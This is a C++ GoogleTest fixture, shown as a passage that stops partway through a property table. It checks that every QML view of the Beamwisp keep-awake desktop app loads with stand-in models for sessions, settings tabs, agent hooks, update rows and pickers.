#include "Beamwisp/Services/Activity/ActivityLogModel.hpp"
#include "Beamwisp/Services/Agents/AgentHookConnections.hpp"
#include "Beamwisp/Services/Agents/AwayWatch.hpp"
#include "Beamwisp/Services/Agents/FileManagerActions.hpp"
#include "Beamwisp/Services/AppIcons/AppIconCache.hpp"
#include "Beamwisp/Services/HotKeys/HotKeyCenter.hpp"
#include "Beamwisp/Services/LoginItem/LoginItem.hpp"
#include "Beamwisp/Views/ActivitySettings/ActivitySettingsTabModel.hpp"
#include "Beamwisp/Views/AdvancedSettings/AdvancedSettingsModel.hpp"
#include "Beamwisp/Views/AdvancedSettings/DriveKeepAliveSectionModel.hpp"
#include "Beamwisp/Views/AgentViews/AgentHooksSectionModel.hpp"
#include "Beamwisp/Views/AgentViews/AgentsSettingsSectionModel.hpp"
#include "Beamwisp/Views/AgentViews/AwayRecapCardModel.hpp"
#include "Beamwisp/Views/AutomationSettings/AutomationSettingsModel.hpp"
#include "Beamwisp/Views/AutomationSettings/CommandLineSectionModel.hpp"
#include "Beamwisp/Views/AwakeExplainer/AwakeExplainer.hpp"
#include "Beamwisp/Views/AwakeExplainer/ExplainerRowModel.hpp"
#include "Beamwisp/Views/AwakeExplainer/ExplainerSectionModel.hpp"
#include "Beamwisp/Views/ClosedLid/ClosedLidSettingsSectionModel.hpp"
#include "Beamwisp/Views/EventHooks/EventHookRowModel.hpp"
#include "Beamwisp/Views/EventHooks/EventHooksSectionModel.hpp"
#include "Beamwisp/Views/GeneralSettings/GeneralSettingsModel.hpp"
#include "Beamwisp/Views/HUD/HUDWindow.hpp"
#include "Beamwisp/Views/HotKeys/HotKeyRecorderModel.hpp"
#include "Beamwisp/Views/KeepAwakeWhile/ProcessPickerViewModel.hpp"
#include "Beamwisp/Views/NotificationSettings/NotificationSettingsModel.hpp"
#include "Beamwisp/Views/OnboardingView/OnboardingViewModel.hpp"
#include "Beamwisp/Views/Panel/CustomEditorModel.hpp"
#include "Beamwisp/Views/Panel/DisplayRowModel.hpp"
#include "Beamwisp/Views/Panel/DurationSectionModel.hpp"
#include "Beamwisp/Views/Panel/HolderListModel.hpp"
#include "Beamwisp/Views/Panel/MoreSectionModel.hpp"
#include "Beamwisp/Views/Panel/PanelContentModel.hpp"
#include "Beamwisp/Views/Panel/PanelHeaderModel.hpp"
#include "Beamwisp/Views/Panel/SafetyNoticeModel.hpp"
#include "Beamwisp/Views/Panel/SessionRowModel.hpp"
#include "Beamwisp/Views/Panel/UntilEditorModel.hpp"
#include "Beamwisp/Views/RunningApps/AppPickerModel.hpp"
#include "Beamwisp/Views/SafetySettings/SafetySettingsModel.hpp"
#include "Beamwisp/Views/ScheduledRuns/ScheduledRunsSectionModel.hpp"
#include "Beamwisp/Views/SessionsSettings/DisplaySettingsModel.hpp"
#include "Beamwisp/Views/SessionsSettings/DurationSettingsModel.hpp"
#include "Beamwisp/Views/SessionsSettings/StopInSettingsModel.hpp"
#include "Beamwisp/Views/Settings/StoredSetting.hpp"
#include "Beamwisp/Views/SettingsBackup/BackupSettingsSectionModel.hpp"
#include "Beamwisp/Views/SettingsWindow/SettingsViewModel.hpp"
#include "BeamwispKit/Agents/AgentDefaults.hpp"
#include "BeamwispKit/Preferences/BeamwispDefaults.hpp"
#include "Foundation/UserContext.hpp"
#include "Foundation/UserDefaults.hpp"
#include "Linux/Keys/X11KeyGrabs.hpp"
#include "Linux/Loop/PollLoop.hpp"
#include "VorlanexUI/Flat/VorlanexFlat.hpp"
#include "VorlanexUI/Help/VorlanexAboutModel.hpp"
#include "VorlanexUI/Qml/ThemeScope.hpp"
#include "VorlanexUI/Symbols/VorlanexSymbols.hpp"
#include "VorlanexUI/Theme/Contrast.hpp"
#include "VorlanexUI/Theme/ThemeCache.hpp"
#include "VorlanexUI/Theme/VorlanexThemeStore.hpp"
#include "VorlanexUpdates/Views/UpdateAvailableModel.hpp"
#include "VorlanexUpdates/Views/UpdatesSettingsModel.hpp"
#include "support/Beamwisp/KeepAwakeModelFixture.hpp"
#include "support/Beamwisp/ListedAwakeSources.hpp"
#include "support/Beamwisp/ManualWallClock.hpp"
#include "support/Beamwisp/QueueGate.hpp"
#include "support/Beamwisp/RuleEditorViews.hpp"
#include "support/Linux/FakeProcTree.hpp"
#include "support/Linux/RecordingSystemServices.hpp"
#include "support/Patience.hpp"
#include "support/Qml/Eventually.hpp"
#include "support/Qml/ItemsNamed.hpp"
#include "support/Qml/QmlWindow.hpp"
#include "support/Qml/QtWarningsFail.hpp"
#include "support/Qml/StockControls.hpp"
#include "support/TemporaryFolder.hpp"
#include "support/Updates/RecordingUpdateFramework.hpp"

#include <gtest/gtest.h>

#include <QAccessible>
#include <QCoreApplication>
#include <QDir>
#include <QGuiApplication>
#include <QPalette>
#include <QQmlComponent>
#include <QQmlEngine>
#include <QQuickItem>
#include <QQuickWindow>
#include <QSignalSpy>
#include <QTest>
#include <QtMath>

#include <fstream>
#include <functional>
#include <future>
#include <map>
#include <utility>
#include <vector>

namespace beamwisp {
namespace {

using test::itemsNamed;

// A workspace with one installed application, whose icon is a red square.
AppIconCache::Workspace oneApplication(std::string installed) {
    // The id is captured by value, so the function can outlive this call. For the installed id it
    // answers with a desktop file's path, which need not exist, because the second function paints
    // its image whatever path it gets. Any other id gives no path, and so no icon.
    return {[installed](const std::string& id) -> std::optional<std::filesystem::path> {
                if (id == installed) return "/usr/share/applications/" + id + ".desktop";
                return std::nullopt;
            },
            [](const std::filesystem::path&) {
                QImage image(48, 48, QImage::Format_ARGB32);
                // A new QImage holds undefined pixels until it is filled.
                image.fill(Qt::red);
                return image;
            }};
}

// A login item the test sets: waiting for approval, say.
class SetLoginItems final : public LoginItemService {
public:
    // Registering and unregistering succeed at once and only move `current`. The waiting state
    // cannot be reached through them: a test writes it to `current`, and LoginItem shows it after
    // a refresh().
    LoginItemStatus status() const override { return current; }
    tl::expected<void, std::error_code> registerItem() override {
        current = LoginItemStatus::enabled;
        return {};
    }
    tl::expected<void, std::error_code> unregisterItem() override {
        current = LoginItemStatus::notRegistered;
        return {};
    }
    void openSettings() override {}
    LoginItemStatus current = LoginItemStatus::notRegistered;
};

// Keeps the paths the views ask to have shown, in the order of the requests, and drops requests to
// open a folder.
class RecordingFiles final : public FileManagerActions {
public:
    void showItem(const std::filesystem::path& file) override { shown.push_back(file); }
    void openFolder(const std::filesystem::path&) override {}
    std::vector<std::filesystem::path> shown;
};

// A started keep-awake model over its fixture's stand-ins, for the panel's views.
class PanelModel final : public test::KeepAwakeModelFixture {
public:
    // Starting in the constructor makes `model` exist as soon as the object does. The fixture
    // below relies on that: the members after `keepAwake` take `*keepAwake.model` while they are
    // being built.
    PanelModel() { started(); }
    // The base is a test fixture and stays abstract without a body. This object is used as a plain
    // member, so the test framework never runs it.
    void TestBody() override {}
    using KeepAwakeModelFixture::clock;
    using KeepAwakeModelFixture::model;
    using KeepAwakeModelFixture::settle;
    using KeepAwakeModelFixture::user;
};

// Every file of the module made in a window, with the theme store the program sets up first.
class ViewsLoadTest : public ::testing::Test {
protected:
    // The members are complete by now, so the engine and the store can be used. The engine takes
    // over the symbol provider, which has to be there before a view asks for a symbol.
    ViewsLoadTest() {
        views.engine.addImageProvider(QString::fromLatin1(vorlanex::VorlanexSymbols::providerName),
                                      new vorlanex::VorlanexSymbolProvider({QStringLiteral("/usr/share")}));
        // The shared store and the shared icon cache are plain pointers to members of this
        // fixture; both are set to null again before the members go.
        vorlanex::VorlanexThemeStore::setShared(&store);
        store.apply();
        AppIconCache::setShared(&icons);
        // Both processes belong to user 1000, the user the picker below is set up with, so it
        // lists two.
        proc.put({10, 1000, "/usr/bin/make", {"make", "-j4"}});
        proc.put({12, 1000, "/usr/bin/vim", {"vim", "notes.txt"}});
    }
    // The window goes first, while the store, the models and the icon cache its items use still
    // exist. Left to the members' own destruction, it would go after the shared pointers had been
    // cleared.
    ~ViewsLoadTest() override {
        views.window.reset();
        AppIconCache::setShared(nullptr);
        vorlanex::VorlanexThemeStore::setShared(nullptr);
        vorlanex::ThemeCache::publish(vorlanex::VorlanexTheme::system());
    }

    // Loads the file from the module's resources, with the properties it needs to be made. The
    // result is null when the file cannot be loaded, which is why the tests check it before they
    // use it. The component ends with this call; the item lives on in the window.
    QQuickItem* make(const QString& file, const QVariantMap& properties) {
        QQmlComponent component(&views.engine, QUrl(QStringLiteral("qrc:/qt/qml/Beamwisp/") + file));
        return views.make(component, properties);
    }

    // Declared first, so it is built before the other members and destroyed after them, and is in
    // place while they are set up and torn down.
    test::QtWarningsFail warnings;
    // One store in memory behind the theme store and the settings models, so a value set in a test
    // reaches the views bound to it and is gone with the fixture. `keepAwake` has settings of its
    // own.
    std::unique_ptr<UserDefaults> defaults = UserDefaults::inMemory();
    // Tests change the scheme, contrast and transparency here, and the theme store built over it
    // follows.
    vorlanex::AppearanceEnvironment desktop;
    vorlanex::VorlanexThemeStore store{*defaults, desktop};
    // No key can be grabbed here, so a shortcut can be recorded and stored but not put into
    // effect. TheRecordButtonReadsByState uses this to get the warning.
    HotKeyCenter hotKeys{std::make_unique<UnavailableKeyGrabs>()};
    HotKeyRecorderModel toggleRecorder{HotKeyTarget::toggle, true, *defaults, hotKeys, [] {}};
    // The explainer's section over listed owners.
    PollLoop loop;
    // Results from `queue` wait here until a test settles the two queues together, so nothing
    // changes behind a test's back.
    ManualMainQueue mainQueue;
    SerialQueue queue{"test.explainer"};
    // Finds no icon for any application. The tests that need one put a cache of their own in its
    // place.
    AppIconCache icons{
        {[](const std::string&) { return std::nullopt; }, [](const std::filesystem::path&) { return QImage(); }}};
    // Kept by the test as well as the explainer, so a test can list owners after the explainer has
    // been built and then refresh it.
    std::shared_ptr<test::ListedAwakeSources> sources = std::make_shared<test::ListedAwakeSources>();
    AwakeExplainer explainer{{loop, mainQueue, [] { return Date{700'000'000}; }, queue, sources, icons, 1}};
    RecordingFiles files;
    // Shows five owners at the most: of seven owners, five get a row and the rest become the line
    // "And 2 more".
    ExplainerSectionModel section{explainer, 5, files};
    ExplainerRowModel row{100, explainer, files};
    // The agent views over hook connections in an empty home and an away watch without events.
    test::TemporaryFolder home;
    test::ManualWallClock clock{Date{700'000'000}};
    // Both folders lie in the temporary home, so the hooks are looked for there and not in the
    // settings of whoever runs the tests.
    AgentHookConnections hooks{
        AgentHookConnections::installer(home.path(), home.path() / "data", "/usr/bin/beamwisp", TimeZone::utc()),
        {clock, mainQueue, files}};
    AgentHooksSectionModel hooksSection{hooks};
    test::RecordingAwayEvents awayEvents;
    AwayWatch away{{clock, awayEvents}};
    AwayRecapCardModel recapCard{away};
    // The agent rows take plain maps, so they load without a model. This one is in its busy state:
    // the status word is "Checking" and its only button is disabled.
    const QVariantMap hookRow{
        {"id", "claude"},
        {"name", "Claude Code"},
        {"symbol", "circle"},
        {"tint", "secondary"},
        {"detail", "~/.claude/settings.json"},
        {"statusWord", "Checking"},
        {"toolTip", "Claude Code"},
        {"working", true},
        {"buttons",
         QVariantList{QVariantMap{{"title", "Connect"}, {"action", "connect"}, {"enabled", false}, {"help", ""}}}},
        {"error", ""},
        {"result", QVariant()}};
    const QVariantMap hookResult{
        {"summary", "Added 5 hooks to ~/.claude/settings.json."}, {"show", true}, {"undo", true}, {"backup", false}};
    const QVariantMap needsYouRow{{"id", "agent.10"},
                                  {"pid", 10},
                                  {"title", "Codex Needs You"},
                                  {"detail", "api · Allow rm?"},
                                  {"showHelp", "Brings the terminal running Codex to the front"}};
    const QVariantMap agentLine{{"id", "agent.11"},
                                {"working", true},
                                {"liveLine", "Claude Code · api · working"},
                                {"help", "/home/u/api"},
                                {"status", "9:41\u202fPM"},
                                {"accessibleValue", "Keeps your computer awake until 9:41\u202fPM"},
                                {"canEnd", true}};

    // The duration editors, at 19:30 on a day in May.
    FixedUserContext context{Date::fromUnix(1714591800), TimeZone::utc(), Locale("en_GB")};
    // The editors' callbacks write here and start nothing, so the recorded values are the whole
    // effect of pressing Start.
    std::vector<long long> customStarts;
    CustomEditorModel custom{[this](long long minutes) { customStarts.push_back(minutes); }};
    std::vector<Date> untilStarts;
    UntilEditorModel until{context, [this](Date end) { untilStarts.push_back(end); }};

    // The panel's session and duration sections over a model without a session.
    PanelModel keepAwake;
    // The models from here to `automationSwitch` refer to `keepAwake`, which is declared before
    // them and is therefore destroyed after them.
    SessionRowModel sessionRow{*keepAwake.model, keepAwake.clock};
    DurationSectionModel durations{*keepAwake.model, keepAwake.clock, keepAwake.user.context()};
    DisplayRowModel display{*keepAwake.model};
    SafetyNoticeModel safety{*keepAwake.model, keepAwake.clock, keepAwake.user.context()};
    int panelCloses = 0;
    PanelContentModel panelContent{*keepAwake.model, keepAwake.clock, nullptr, {}, [this] { ++panelCloses; }};
    PanelHeaderModel header{*keepAwake.model, keepAwake.clock, &explainer};
    HolderListModel holders{*keepAwake.model, keepAwake.clock, keepAwake.user.context(), nullptr};
    MoreSectionModel more{*keepAwake.model};
    AutomationSwitchModel automationSwitch{*keepAwake.model};
    // The property set PanelView needs, used by the tests that load the whole panel. The values
    // point at the fixture's members, so a test can change `durations` or `panelContent` and see
    // the panel follow.
    QVariantMap panelModels() {
        return {{"content", QVariant::fromValue(&panelContent)},
                {"sessionRow", QVariant::fromValue(&sessionRow)},
                {"durations", QVariant::fromValue(&durations)},
                {"display", QVariant::fromValue(&display)},
                {"safety", QVariant::fromValue(&safety)},
                {"header", QVariant::fromValue(&header)},
                {"holders", QVariant::fromValue(&holders)},
                {"more", QVariant::fromValue(&more)},
                {"automation", QVariant::fromValue(&automationSwitch)},
                {"explainer", QVariant::fromValue(&section)},
                {"awayRecap", QVariant::fromValue(&recapCard)}};
    }

    // The update row, with an update waiting and without.
    test::RecordingUpdater updating;
    // Holds the number of update checks at the moment the panel was asked to close. When it equals
    // the number before the click, the panel closed before the check began.
    std::vector<int> checksWhenClosed;
    vorlanex::UpdateAvailableModel waitingUpdate{updating.updater,
                                                 [this] { checksWhenClosed.push_back(updating.framework->checks); }};
    // An empty environment: no update is waiting, so the model over it stands for the row that
    // stays hidden.
    vorlanex::VorlanexUpdater idleUpdater{vorlanex::VorlanexUpdater::Environment{}};
    vorlanex::UpdateAvailableModel noUpdate{idleUpdater, [] {}};

    // The settings sections: notifications over the store, closed lid on a laptop with the helper
    // set up and the mode off, the history of an empty activity log.
    NotificationSettingsModel notificationSections{*defaults, {}};
    ClosedLidSettingsSectionModel closedLid{{true, false, ClosedLidStatus::off(), HelperInstallState::enabled, false},
                                            {}};
    ActivityLogModel activity{
        std::make_shared<ActivityStore>(home.path() / "Activity", Calendar(TimeZone::utc(), Locale("en_US"))),
        {clock, mainQueue}};
    ActivitySettingsTabModel history{activity, clock};
    // One value for each of the seven day labels in WeekChart's load case, with 2 hours as the
    // longest day, which is also the maximum given there.
    const QVariantMap weekSeries{
        {"name", "Sessions"}, {"color", QColor(90, 95, 196)}, {"hours", QVariantList{0, 1.5, 0, 0, 2, 0, 0.25}}};
    // Settings rows over two stored settings.
    StoredSetting flagSetting{*defaults, "test.flag", false};
    // The third argument is what a row shows while the key is absent, so the stepper starts at 10
    // and returns to 10 when the key is removed.
    StoredSetting minutesSetting{*defaults, "test.minutes", 10LL};
    // The Sessions tab.
    int beeps = 0;
    DurationSettingsModel sessions{*defaults, [this] { ++beeps; }};
    // Taken from the model, so the row is loaded with the same keys the program gives it.
    // `sessions` has to be declared before it.
    const QVariantMap presetRow = sessions.presetRows().first().toMap();
    // The General tab and the window's content.
    SetLoginItems* loginItems = new SetLoginItems;
    LoginItem loginItem{std::unique_ptr<LoginItemService>(loginItems)};
    GeneralSettingsModel general{*defaults, &loginItem, {}, [] {}};
    // The welcome page with every row, pointing at an icon.
    OnboardingViewModel onboarding{
        *keepAwake.model, *defaults, 260.0, [] {},
        OnboardingViewModel::Rows{&loginItem,
                                  new HotKeyRecorderModel(HotKeyTarget::toggle, true, *defaults, hotKeys, [] {}),
                                  new OnboardingNotificationsRowModel({})}};
    // Starts on the Sessions tab and makes a tab's model when that tab is chosen. The model gets
    // the parent it is handed, which then owns it.
    SettingsViewModel settingsView{SettingsTab::sessions,
                                   [this](SettingsTab tab, QObject* parent) -> QObject* {
                                       if (tab == SettingsTab::sessions) {
                                           auto* tabModel = new DurationSettingsModel(
                                               *defaults, [] {}, parent);
                                           // The Sessions page shows the notification sections
                                           // only because its model brings them; a tab test below
                                           // looks for them.
                                           tabModel->adoptNotifications(new NotificationSettingsModel(*defaults, {}));
                                           return tabModel;
                                       }
                                       if (tab == SettingsTab::general)
                                           return new GeneralSettingsModel(*defaults, &loginItem, {}, {}, parent);
                                       if (tab == SettingsTab::automation)
                                           return new AutomationSettingsModel(*defaults, {}, context, {}, parent);
                                       if (tab == SettingsTab::activity)
                                           return new ActivitySettingsTabModel(activity, clock, parent);
                                       // A tab without a model here, such as Safety, shows an
                                       // empty page.
                                       return nullptr;
                                   },
                                   {}};
    vorlanex::VorlanexAboutModel about{"Beamwisp", "Keep Awake", {"1.0", "1", "", QUrl()}};
    // The Safety tab on a computer with a battery; the Advanced tab's sections over drives that are
    // never mounted, their states computed at once, and a settings file the test names.
    SafetySettingsModel safetyTab{*defaults, true};
    // The backup section asks for this path at each import, through the lambda in
    // newBackupSection(), so a test switches files by assigning it.
    std::optional<std::filesystem::path> importFrom;
    // Returns a new section that the caller must own: one goes to `drivesSection`, another to the
    // Advanced tab, which adopts it. Compute and apply run one inside the other in the same call,
    // so there is no background work to wait for.
    DriveKeepAliveSectionModel* newDrivesSection() {
        return new DriveKeepAliveSectionModel(
            *defaults,
            {{[](const std::filesystem::path&) { return std::nullopt; }, [](const KeptVolume&) { return std::nullopt; },
              [](const std::filesystem::path&) { return false; }, [](const std::string&) { return false; }},
             [] { return std::nullopt; },
             [](auto compute, auto apply) { apply(compute()); },
             [] {}});
    }
    // As with the drives, each caller gets a section of its own. It answers the file question from
    // `importFrom` without opening a chooser.
    BackupSettingsSectionModel* newBackupSection() {
        return new BackupSettingsSectionModel(
            *defaults, {[](const std::string&) { return std::nullopt; }, [this] { return importFrom; }, "1.0"});
    }
    std::unique_ptr<DriveKeepAliveSectionModel> drivesSection{newDrivesSection()};
    std::unique_ptr<BackupSettingsSectionModel> backupSection{newBackupSection()};
    // Built by a lambda that is called at once, so that both sections are adopted before a test
    // can see the tab.
    std::unique_ptr<AdvancedSettingsModel> advancedTab = [this] {
        auto tab = std::make_unique<AdvancedSettingsModel>(*defaults, [] {});
        tab->adoptDrives(newDrivesSection());
        tab->adoptBackup(newBackupSection());
        return tab;
    }();
    const QVariantMap driveRow{{"id", "AAAA"},
                               {"name", "Backup"},
                               {"path", "/media/u/Backup"},
                               {"caption", "Not connected"},
                               {"removeLabel", "Remove Backup"}};
    // The Automation tab over the store, with one running application and no choosers; the
    // command-line section without its tool.
    int automationBeeps = 0;
    // Reports one running application, so the apps' submenu has one entry until a rule for that
    // application is added. The empty arguments stand for the choosers, and the beeps are counted.
    AutomationSettingsModel automation{*defaults,
                                       {[] {
                                            return std::vector<QuickRulesModel::App>{{"firefox-esr", "Firefox ESR"}};
                                        },
                                        {},
                                        {},
                                        [this] { ++automationBeeps; },
                                        "/home/tester"},
                                       context};
    // The path names a file that is not in the temporary home, which puts the section into its
    // "missing" state.
    CommandLineSectionModel commandLine{CommandLineTool(home.path(), home.path() / "no-tool"), {}};
    const QVariantMap ruleRow{{"id", "8F1E0B3C-0000-4000-8000-000000000001"},
                              {"name", "Docked at desk"},
                              {"summary", "On AC power and external display connected"},
                              {"enabled", false},
                              {"enabledLabel", "Docked at desk enabled"},
                              {"editLabel", "Edit Docked at desk"},
                              {"removeLabel", "Remove Docked at desk"}};
    const QVariantMap appRow{{"id", "8F1E0B3C-0000-4000-8000-000000000002"},
                             {"bundleID", "firefox-esr"},
                             {"name", "Firefox ESR"},
                             {"summary", "While running, +1 min"},
                             {"modeIndex", 0},
                             {"graceIndex", 1},
                             {"accessibleName", "Firefox ESR: While running, +1 min"},
                             {"removeLabel", "Remove Firefox ESR"}};
    // The process picker over two of the user's processes; no centre, so nothing is watched.
    test::FakeProcTree proc;
    // Beeps and closes are counted instead of carried out.
    int pickerBeeps = 0;
    int pickerCloses = 0;
    ProcessPickerViewModel picker{ProcessPickerModel::Surroundings{
        loop, ProcessTable(proc.root(), 100), [] { return Date{700'000'000}; }, [](std::int32_t) { return false; },
        [] { return nullptr; }, [this] { ++pickerBeeps; }, [this] { ++pickerCloses; }, [] {}, 1000, 1}};
    // The app chooser over three installed applications.
    std::vector<std::string> appsChosen;
    int appPickerCloses = 0;
    AppPickerModel appPicker{
        {{"firefox-esr", "Firefox ESR"}, {"org.gnome.Terminal", "Terminal"}, {"thunderbird", "Thunderbird Mail"}},
        [this](const AppPickerModel::App& app) { appsChosen.push_back(app.bundleID); },
        [this] { ++appPickerCloses; }};

    // The agents, event hooks and scheduled runs sections: agents on with one session, a shell
    // command for one event, one run.
    EventHooksSectionModel eventHooks{*defaults, {}};
    AgentsSettingsSectionModel agentsSection{*defaults, {}};
    // Read through the lambda below whenever the section asks for its runs, so the list stays in
    // the test's hands.
    std::vector<ScheduledRun> plannedRuns{
        ScheduledRun("A", Date::fromUnix(1714600000), 30, true, ScheduledRun::Source::manual, false)};
    ScheduledRunsSectionModel runsSection{{[this] { return plannedRuns; }, [] { return WakeSupport::unknown; },
                                           [](ScheduledRun) { return true; }, [](std::string_view) {}},
                                          context,
                                          [] {}};
    const QVariantMap agentSessionRow{{"id", "agent.10"},      {"symbol", "circle.fill"},
                                      {"tint", "ember"},       {"name", "Claude Code"},
                                      {"folder", "api"},       {"state", "Working"},
                                      {"help", "/home/u/api"}, {"accessibleName", "Claude Code, api, Working"}};
    // The load cases of the agents, event hooks and scheduled runs files. They are kept apart from
    // the big table so that a test of the agents' section can load it with the same properties.
    std::map<QString, QVariantMap> automationSections() {
        return {
            {"AgentsSettingsSection.qml",
             {{"model", QVariant::fromValue(&agentsSection)},
              {"hooks", QVariant::fromValue(&hooksSection)},
              {"events", QVariant::fromValue(&eventHooks)}}},
            {"AgentSessionRow.qml", {{"session", agentSessionRow}}},
            {"AgentTrackingRow.qml",
             {{"row", QVariantMap{{"id", "codex"}, {"name", "Codex"}, {"index", 1}}},
              {"choices", QStringList{"Keep Awake", "Track Only", "Ignore"}}}},
            {"EventHooksSection.qml", {{"model", QVariant::fromValue(&eventHooks)}}},
            {"EventHookRow.qml", {{"row", QVariant::fromValue(&eventHooks.row(EventHookTrigger::agentFinished))}}},
            {"ScheduledRunsSection.qml", {{"model", QVariant::fromValue(&runsSection)}}},
            {"ScheduledRunRow.qml", {{"run", runsSection.rows().value(0)}, {"removeLabel", "Remove Run"}}},
        };
    }
    // The rule editor with a row of every kind.
    test::RuleEditorViews ruleEditor;

    // Declared last, so that the engine and window are built over finished models and go before
    // them.
    test::QmlWindow views;

    // The agent views, each with what it needs.
    std::map<QString, QVariantMap> agentViews() {
        // The load cases of the agent views, kept apart from the big table because another test
        // loads the same files again in each appearance.
        return {
            {"AgentHooksSection.qml", {{"model", QVariant::fromValue(&hooksSection)}}},
            {"AgentHookChangesSheet.qml", {{"model", QVariant::fromValue(&hooksSection)}}},
            {"AgentHookRow.qml", {{"row", hookRow}}},
            {"AgentHookResultRow.qml", {{"result", hookResult}}},
            {"AgentHookErrorRow.qml", {{"message", "Nothing was changed. The file is not valid JSON."}}},
            {"AgentLinesSection.qml",
             {{"model", QVariantMap{{"visible", true},
                                    {"needsYou", QVariantList{needsYouRow}},
                                    {"lines", QVariantList{agentLine}}}}}},
            {"NeedsYouRow.qml", {{"row", needsYouRow}}},
            {"AgentLineRow.qml", {{"line", agentLine}}},
            {"AwayRecapCard.qml", {{"model", QVariant::fromValue(&recapCard)}}},
            {"DismissButton.qml", {}},
            {"LinkButton.qml", {{"text", "Show Backups"}}},
        };
    }
};

TEST_F(ViewsLoadTest, EveryFileOfTheModuleLoads) {
    // Keyed by file name. A value that is a model points at a member of the fixture; a map holds
    // the keys the row reads from the model in the program.
    std::map<QString, QVariantMap> properties{
        {"HotKeyRecorder.qml", {{"model", QVariant::fromValue(&toggleRecorder)}}},
        {"ProcessPickerView.qml", {{"model", QVariant::fromValue(&picker)}}},
        {"AppPickerView.qml", {{"model", QVariant::fromValue(&appPicker)}}},
        {"HUDPanel.qml", {{"title", "Keeping Awake"}, {"detail", "While make runs"}, {"symbol", "eye"}}},
        {"HUDView.qml", {{"title", "Awake"}, {"detail", ""}, {"symbol", ""}}},
        {"HolderIcon.qml", {{"symbol", "sparkles"}}},
        {"BeamGlassSurface.qml", {{"cornerRadius", 20}}},
        {"BeamGroupWell.qml", {{"hoverable", true}}},
        {"BeamHairline.qml", {}},
        {"ChipButton.qml", {{"text", "15m"}, {"selected", true}, {"compact", true}}},
        {"PresetSegmentButton.qml", {{"text", "1h"}, {"selected", true}}},
        {"RowButton.qml", {{"text", "Stop Everything"}}},
        {"ExplainerSection.qml", {{"model", QVariant::fromValue(&section)}}},
        {"ExplainerRow.qml", {{"row", QVariant::fromValue(&row)}}},
        {"ExplainerTrapLine.qml",
         {{"trap", QVariantMap{{"id", "lid"}, {"symbol", "laptopcomputer"}, {"text", "Closing the lid sleeps it."}}}}},
        {"SectionLabel.qml", {{"text", "Also Keeping This Computer Awake"}}},
        {"CaptionLabel.qml", {{"text", "Try 90, 1h30 or 2h 15m."}, {"showsIcon", true}}},
        {"CustomEditor.qml", {{"model", QVariant::fromValue(&custom)}}},
        {"UntilEditor.qml", {{"model", QVariant::fromValue(&until)}}},
        {"DisclosureHeader.qml", {{"title", "Change Duration…"}, {"symbol", "clock"}, {"isOpen", true}}},
        {"DisclosureRow.qml", {{"title", "Custom…"}, {"symbol", "clock"}, {"isOpen", false}}},
        {"NoticeRow.qml",
         {{"symbol", "exclamationmark.triangle"},
          {"tint", QColor(Qt::red)},
          {"title", "The system refused to keep awake"},
          {"detail", "Beamwisp tries again on the next change."},
          {"actionTitle", "Resume Anyway (30 min)"}}},
        {"FooterButton.qml", {{"text", "Quit"}, {"symbol", "power"}}},
        {"PanelFooter.qml", {}},
        {"PanelUpdateRow.qml", {{"model", QVariant::fromValue(&waitingUpdate)}}},
        {"RowIconButton.qml", {{"symbol", "chevron.up"}, {"label", "Move 15 Minutes Up"}, {"enabled", false}}},
        {"SettingsCaption.qml", {{"text", "Rules keep the computer awake while they hold."}}},
        {"TrailingRow.qml", {}},
        {"AutomationSettingsView.qml", {{"model", QVariant::fromValue(&automation)}}},
        {"AutomaticModeToggle.qml", {{"title", "Automatic mode"}, {"setting", QVariant::fromValue(&flagSetting)}}},
        {"CommandLineSection.qml", {{"model", QVariant::fromValue(&commandLine)}}},
        {"QuickRulesSection.qml", {{"model", QVariant::fromValue(automation.quickRules())}}},
        {"RuleRow.qml", {{"rule", ruleRow}}},
        {"SavedAppRow.qml",
         {{"app", appRow},
          {"modeOptions", automation.quickRules()->modeOptions()},
          {"graceOptions", automation.quickRules()->graceOptions()}}},
        {"SimpleRow.qml",
         {{"symbol", "terminal"}, {"title", "rsync"}, {"detail", "While running"}, {"removeLabel", "Remove rsync"}}},
        {"DurationSettings.qml", {{"model", QVariant::fromValue(&sessions)}}},
        {"SessionsSettingsTab.qml", {{"model", QVariant::fromValue(&sessions)}}},
        {"PresetRow.qml", {{"preset", presetRow}}},
        {"StopInSettingsRow.qml", {{"model", QVariant::fromValue(sessions.stopIn())}}},
        {"DisplaySettingsSection.qml", {{"model", QVariant::fromValue(sessions.display())}}},
        {"GeneralSettings.qml", {{"model", QVariant::fromValue(&general)}}},
        {"LoginItemToggle.qml", {{"item", QVariant::fromValue(&loginItem)}, {"title", "Launch at login"}}},
        {"SettingsView.qml", {{"model", QVariant::fromValue(&settingsView)}}},
        {"SettingsTabButton.qml", {{"title", "General"}, {"symbol", "gearshape"}, {"selected", true}}},
        {"AboutView.qml", {{"model", QVariant::fromValue(&about)}}},
        {"NotificationSettingsSections.qml", {{"model", QVariant::fromValue(&notificationSections)}}},
        {"ClosedLidSettingsSection.qml", {{"model", QVariant::fromValue(&closedLid)}}},
        {"SafetySettingsView.qml", {{"model", QVariant::fromValue(&safetyTab)}}},
        {"SettingsSteppedRow.qml", {{"title", "Below 20%"}, {"stepper", QVariant::fromValue(safetyTab.floor())}}},
        {"AdvancedSettingsView.qml", {{"model", QVariant::fromValue(advancedTab.get())}}},
        {"DriveKeepAliveSection.qml", {{"model", QVariant::fromValue(drivesSection.get())}}},
        {"DriveRow.qml", {{"drive", driveRow}}},
        {"BackupSettingsSection.qml", {{"model", QVariant::fromValue(backupSection.get())}}},
        {"ImportReviewSheet.qml",
         {{"review",
           QVariantMap{{"fileName", "a.beamwisp.json"},
                       {"summary", "1 change from a.beamwisp.json"},
                       {"changes", QVariantList{QVariantMap{{"title", "Battery floor"},
                                                            {"from", "20%"},
                                                            {"to", "30%"},
                                                            {"accessibleName", "Battery floor: 20% to 30%"}}}},
                       {"commands",
                        QVariantList{QVariantMap{
                            {"heading", "When an agent finishes: Shortcut"}, {"value", "Log Work"}, {"lines", ""}}}},
                       {"note", "Couldn't read Left-click; it uses its default."}}},
          {"title", "Import Settings?"},
          {"commandsWarning", "This file runs commands on your computer. Import only if you trust it."},
          {"lineCountText", QVariant::fromValue(views.engine.evaluate("lines => lines > 1 ? lines + ' lines' : ''"))}}},
        {"ActivitySettingsTab.qml", {{"model", QVariant::fromValue(&history)}}},
        {"ActivitySettingsPage.qml", {{"model", QVariant::fromValue(&history)}}},
        {"ActivityRow.qml", {{"symbol", "terminal"}, {"line", "Started: make"}, {"date", "Fri 9:41\u202fAM"}}},
        {"WeekChart.qml",
         {{"series", QVariantList{weekSeries}},
          {"dayLabels", QStringList{"Sat", "Sun", "Mon", "Tue", "Wed", "Thu", "Fri"}},
